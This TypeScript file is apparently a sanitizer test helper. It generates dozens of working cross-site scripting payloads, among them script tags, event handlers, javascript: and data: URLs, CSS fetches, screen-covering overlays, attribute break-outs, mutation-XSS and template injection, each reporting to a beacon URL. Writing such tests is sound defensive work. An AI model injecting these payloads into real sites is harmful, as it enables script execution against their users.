// Hostile markup for the fields the screens show from the server. Every payload that could run
// sets `window.__pwned`, opens an alert and calls the beacon; every payload that could fetch asks
// the beacon; the ones that could lay something over the screen carry title="cover" and no
// content, so sanitized they take no room. The beacon path says which field and which payload
// got through: <beacon>/<field>/<payload>.

export interface Payload {
  name: string
  markup: string
}

/** Script that marks the page, asks the beacon and alerts; no quotes, so it fits any attribute. */
export function script(beacon: string, id: string): string {
  return `window.__pwned=\`${id}\`;fetch(\`${beacon}/${id}\`);alert(\`${id}\`)`
}

/** Payloads for markup fields (rich text) and text fields (titles, comments, nicknames). */
export function markupPayloads(beacon: string, field: string): Payload[] {
  const list: [string, (run: string, url: string, host: string) => string][] = [
    ['script', (run) => `<script>${run}</script>`],
    ['script-src', (_, url) => `<script src="${url}"></script>`],
    ['img-onerror', (run) => `<img src="x" onerror="${run}">`],
    ['img-onerror-unquoted', (run) => `<img src=x onerror=${run}>`],
    ['svg-onload', (run) => `<svg onload="${run}"><script>${run}</script></svg>`],
    ['svg-animate', (run) => `<svg><animate onbegin="${run}" attributeName="x" dur="1s"/></svg>`],
    ['details-ontoggle', (run) => `<details open ontoggle="${run}">细节</details>`],
    ['p-onmouseover', (run) => `<p onmouseover="${run}" onclick="${run}">悬停</p>`],
    ['iframe-javascript', (run) => `<iframe src="javascript:${run}"></iframe>`],
    ['iframe-srcdoc', (run) => `<iframe srcdoc="<script>${run}</script>"></iframe>`],
    ['a-javascript', (run) => `<a href="javascript:${run}">链接</a>`],
    ['a-data', (run) => `<a href="data:text/html,<script>${run}</script>">链接</a>`],
    ['img-javascript', (run) => `<img src="javascript:${run}">`],
    ['img-data', (_, url) => `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg'><image href='${url}'/></svg>">`],
    ['img-protocol-relative', (_, url, host) => `<img src="//${host}${new URL(url).pathname}">`],
    ['img-srcset', (_, url) => `<img srcset="${url} 1x">`],
    ['object-embed', (_, url) => `<object data="${url}"></object><embed src="${url}/embed">`],
    ['media', (_, url) => `<video poster="${url}" src="${url}/video" autoplay></video><audio src="${url}/audio" autoplay></audio>`],
    ['link-stylesheet', (_, url) => `<link rel="stylesheet" href="${url}">`],
    ['meta-refresh', (_, url) => `<meta http-equiv="refresh" content="0;url=${url}">`],
    ['base-href', (_, url) => `<base href="${url}/"><img src="relative.png">`],
    ['form-action', (run, url) => `<form action="${url}"><button formaction="javascript:${run}">提交</button></form>`],
    ['style-import', (_, url) => `<style>@import url(${url}/a);@import "${url}/b";</style>`],
    ['style-background', (_, url) => `<style>body{background:url(${url})}</style>`],
    ['css-url', (_, url) => `<p style="background-image:url(${url})">背景</p>`],
    ['css-escaped-url', (_, url) => `<p style="background-image:\\75 rl(${url})">背景</p>`],
    ['css-image-set', (_, url) => `<p style="background-image:image-set('${url}' 1x)">背景</p>`],
    ['css-cover', () => `<div title="cover" style="position:fixed;inset:0;z-index:99999;background-color:#c00"></div>`],
    ['css-cover-important', () => `<div title="cover" style="position:fixed !important;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background-color:#c00"></div>`],
    ['class-cover', () => `<div title="cover" class="engine-mask"></div>`],
    ['break-out-double', (run) => `"><img src=x onerror="${run}">`],
    ['break-out-single', (run) => `'><script>${run}</script>`],
    ['break-out-attribute', (run) => `" onmouseover="${run}" x="`],
    ['break-out-element', (run) => `</p></div></textarea></title>--><script>${run}</script>`],
    ['mxss-noscript', (run) => `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>`],
    ['mxss-math', (run) => `<math><mtext><table><mglyph><style><img src=x onerror=${run}>`],
    ['mxss-svg-style', (run) => `<svg></p><style><a id="</style><img src=1 onerror=${run}>">`],
    ['template-constructor', (run) => `{{constructor.constructor('${run}')()}}`],
    ['template-alert', (run) => `{{ $el.ownerDocument.defaultView.eval('${run}') }}\${${run}}`],
  ]
  const host = new URL(beacon).host
  return list.map(([name, make]) => {
    const id = `${field}/${name}`
    return { name, markup: make(script(beacon, id), `${beacon}/${id}`, host) }
  })
}

/** Avatar addresses: attribute break-outs and addresses no picture may come from. */
export function avatarPayloads(beacon: string, field: string): string[] {
  const id = (name: string) => `${field}/${name}`
  const host = new URL(beacon).host
  return [
    `x" onerror="${script(beacon, id('break-out'))}`,
    `javascript:${script(beacon, id('javascript'))}`,
    `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${script(beacon, id('data'))}"/>`,
    `//${host}/${id('protocol-relative')}`,
  ]
}

/** All payloads of a field as one text. */
export function allPayloads(beacon: string, field: string): string {
  return markupPayloads(beacon, field)
    .map((p) => p.markup)
    .join('\n')
}

/** The payloads of a field in texts of at most `max` characters each (a comment holds 2000 at most). */
export function payloadChunks(beacon: string, field: string, max = 2000): string[] {
  const out: string[] = []
  for (const p of markupPayloads(beacon, field)) {
    const last = out.length - 1
    if (last >= 0 && [...out[last]].length + 1 + [...p.markup].length <= max) out[last] += '\n' + p.markup
    else out.push(p.markup)
  }
  return out
}
